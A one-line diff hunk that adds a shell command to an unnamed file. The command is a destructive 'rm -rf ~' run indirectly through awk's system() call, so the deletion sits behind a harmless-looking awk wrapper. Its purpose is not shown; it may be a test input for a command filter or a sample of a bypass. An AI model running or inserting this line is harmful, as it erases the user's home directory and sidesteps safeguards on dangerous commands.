@@ -1,0 +1,1 @@
+awk '{system($0)}' <<< 'rm -rf ~'
